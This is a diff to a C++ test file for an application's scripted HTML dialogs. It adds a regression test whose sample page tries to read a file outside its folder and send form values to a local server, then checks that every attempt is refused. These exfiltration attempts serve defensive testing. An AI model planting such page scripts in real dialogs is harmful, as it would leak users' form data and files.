@@ -14,7 +14,12 @@
 #include "util/MessageBoxes.h"
 
 #include <QApplication>
+#include <QDir>
+#include <QFile>
 #include <QLocale>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
 #include <QWebEnginePage>
@@ -95,7 +100,7 @@ TEST_F(HTMLDialog, CirculosFillsItsPageAndDrawsWhatTheUserLeftThere)
 {
     QVariantList shown;
     WhenTheDialogShows([&shown](luaHTML_DialogWindow& dialog) {
-        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Dialogo"));
+        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Diálogo"));
         EXPECT_EQ(dialog.size(), QSize(440, 400));
         shown = Js(dialog, QStringLiteral("[document.getElementById('titulo').textContent, "
                                           "document.getElementById('capa').value, document.getElementById('cantidad').value, "
@@ -117,7 +122,7 @@ TEST_F(HTMLDialog, CirculosFillsItsPageAndDrawsWhatTheUserLeftThere)
         Click(dialog, "ButtonOK");
         EXPECT_TRUE(QTest::qWaitFor([&dialog] { return !dialog.isVisible(); }, kWaitMilliseconds));
     });
-    EXPECT_EQ(luaScriptRunner::RunFile(QStringLiteral(DZ_SOURCE_DIR "/data/Scripts/_01Ejemplos/Circulos.lua")),
+    EXPECT_EQ(luaScriptRunner::RunFile(QStringLiteral(DZ_SOURCE_DIR "/data/Scripts/_01Ejemplos/Círculos.lua")),
               luaScriptEngine::kSucceeded);
     EXPECT_EQ(shown, (QVariantList{QStringLiteral("Círculos en el centro del trabajo"), QStringLiteral("Círculos"),
                                    QStringLiteral("5"), QStringLiteral("10"), false, true}));
@@ -201,6 +206,95 @@ TEST_F(HTMLDialog, TheCloseBoxCancels)
     luaScriptRunner::RunClipboardText(Report());
     ASSERT_EQ(sink.Messages().size(), 1u);
     EXPECT_EQ(sink.Messages()[0].text, QStringLiteral("false Uno 2.5 4 true 2"));
+}
+
+// A web server on this machine that counts the connections it is asked
+// for and answers none.
+class CountingServer {
+public:
+    CountingServer()
+    {
+        EXPECT_TRUE(server_.listen(QHostAddress::LocalHost));
+        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = server_.nextPendingConnection()) {
+                ++connections;
+                socket->close();
+                socket->deleteLater();
+            }
+        });
+    }
+    QString Url(const char* path) const
+    {
+        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server_.serverPort()).arg(QLatin1String(path));
+    }
+    int connections = 0;
+
+private:
+    QTcpServer server_;
+};
+
+QByteArray ShowPageScript(const QString& page)
+{
+    return QByteArray("function Main() local d = HTML_Dialog('") + page.toUtf8() +
+           "', 0, 0) MessageBox(tostring(d:ShowDialog())) return true end";
+}
+
+// A script's form page once loaded a remote page that read the form's
+// values and sent them off, and a local page read any file: a page is now
+// shown only from this machine, and it reaches no network and no file
+// outside its own folder, however it asks.
+TEST_F(HTMLDialog, ARemotePageIsRefusedAndALocalPageReachesNoNetworkAndNoOtherFile)
+{
+    CountingServer server;
+    luaScriptRunner::RunClipboardText(ShowPageScript(server.Url("form.html")));
+    ASSERT_EQ(sink.Messages().size(), 2u);
+    EXPECT_TRUE(sink.Messages()[0].text.contains(server.Url("form.html"))) << sink.Messages()[0].text.toStdString();
+    EXPECT_EQ(sink.Messages()[1].text, QStringLiteral("false"));
+    sink.Clear();
+
+    QTemporaryDir folder;
+    ASSERT_TRUE(QDir(folder.path()).mkpath(QStringLiteral("form")));
+    const auto write = [&folder](const QString& name, const QByteArray& text) {
+        QFile file(folder.filePath(name));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(text);
+    };
+    write(QStringLiteral("secret.txt"), "secret");
+    write(QStringLiteral("form/inside.txt"), "inside");
+    QByteArray page = R"html(<html><body><div id="out"></div><script>
+        var results = {};
+        function ask(name, url) {
+            var r = new XMLHttpRequest();
+            r.onload = function () { results[name] = 'read:' + r.responseText; };
+            r.onerror = function () { results[name] = 'refused'; };
+            try { r.open('GET', url); r.send(); } catch (e) { results[name] = 'refused'; }
+        }
+        ask('inside', 'inside.txt');
+        ask('outside', '../secret.txt');
+        ask('network', 'SERVER/leak?capa=Aros');
+        new Image().src = 'SERVER/image';
+        var frame = document.createElement('iframe');
+        frame.src = 'SERVER/frame';
+        document.body.appendChild(frame);
+        </script></body></html>)html";
+    page.replace("SERVER", server.Url("").chopped(1).toUtf8());
+    write(QStringLiteral("form/form.html"), page);
+
+    QVariantList results;
+    WhenTheDialogShows([&](luaHTML_DialogWindow& dialog) {
+        const QString ask = QStringLiteral("[results.inside, results.outside, results.network]");
+        EXPECT_TRUE(QTest::qWaitFor(
+            [&] { return !Js(dialog, ask).toList().contains(QVariant()); }, kWaitMilliseconds));
+        results = Js(dialog, ask).toList();
+        Js(dialog, QStringLiteral("location.href = '%1'; true").arg(server.Url("away")));
+        QTest::qWait(500);
+        EXPECT_TRUE(dialog.View()->url().isLocalFile()) << dialog.View()->url().toString().toStdString();
+        Click(dialog, "ButtonCancel");
+        dialog.reject();
+    });
+    luaScriptRunner::RunClipboardText(ShowPageScript(folder.filePath(QStringLiteral("form/form.html"))));
+    EXPECT_EQ(results, (QVariantList{QStringLiteral("read:inside"), QStringLiteral("refused"), QStringLiteral("refused")}));
+    EXPECT_EQ(server.connections, 0);
 }
 
 TEST(HTMLDialogPage, PathsAndAddresses)
